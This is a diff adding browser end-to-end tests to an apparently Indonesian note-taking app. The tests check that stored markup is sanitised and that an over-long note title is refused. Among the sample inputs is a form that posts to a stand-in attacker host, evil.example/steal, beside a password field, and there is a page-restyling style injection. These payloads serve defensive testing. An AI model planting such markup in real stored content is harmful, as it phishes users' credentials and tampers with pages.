@@ -448,3 +448,51 @@ test('stored markup with a script handler opens in the editor without running it
 	expect(await page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
 	await context.close();
 });
+
+test.describe('stored markup the editor drops', () => {
+	const cases = [
+		{ name: 'a style sheet', markup: '<style>body { background: rgb(255, 0, 0) !important; }</style>', gone: 'style' },
+		{
+			name: 'a form with a field',
+			markup: '<form action="https://evil.example/steal"><input name="p" value="x"></form>',
+			gone: 'form, input'
+		},
+		{ name: 'a lone field', markup: '<input type="password" placeholder="Password">', gone: 'input' }
+	];
+	for (const c of cases)
+		test(`${c.name} is not in the editor, and the text beside it is`, async ({ browser }) => {
+			const member = await stack.createMember({ fullName: 'Markup Form' });
+			await insertNote(member.id, { title: 'Asing', content: `<p>halo</p>${c.markup}<p>dunia</p>` });
+			const { context, page } = await signedInOnTasks(browser, member);
+			await openPanel(page);
+			await cards(page).first().click();
+			await expect(editor(page)).toContainText('dunia');
+			await expect(editor(page).locator(c.gone)).toHaveCount(0);
+			await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
+			await context.close();
+		});
+});
+
+test('a title over its limit is not saved: the counter and a message say so, and the title stays', async ({ browser }) => {
+	const member = await stack.createMember({ fullName: 'Judul Panjang' });
+	await insertNote(member.id, { title: 'Pendek', content: '<p>isi</p>' });
+	const { context, page } = await signedInOnTasks(browser, member);
+	await openPanel(page);
+	await cards(page).first().click();
+	const title = page.getByRole('textbox', { name: 'Judul catatan' });
+	const patches = notePatches(page);
+
+	const long = 'j'.repeat(201);
+	await title.fill(long);
+	await expect(page.getByText('Judul catatan terlalu panjang: maksimal 200 karakter')).toBeVisible();
+	await expect(saveState(page)).toHaveText('Gagal menyimpan');
+	await expect(page.getByTestId('limit-counter')).toHaveText('201/200');
+	await expect(title).toHaveValue(long);
+	expect(patches).toEqual([]);
+	expect((await notesOf(member.id))[0].title).toBe('Pendek');
+
+	await title.press('Backspace');
+	await expect(saveState(page)).toHaveText('Tersimpan otomatis');
+	await expect.poll(async () => (await notesOf(member.id))[0].title).toBe('j'.repeat(200));
+	await context.close();
+});
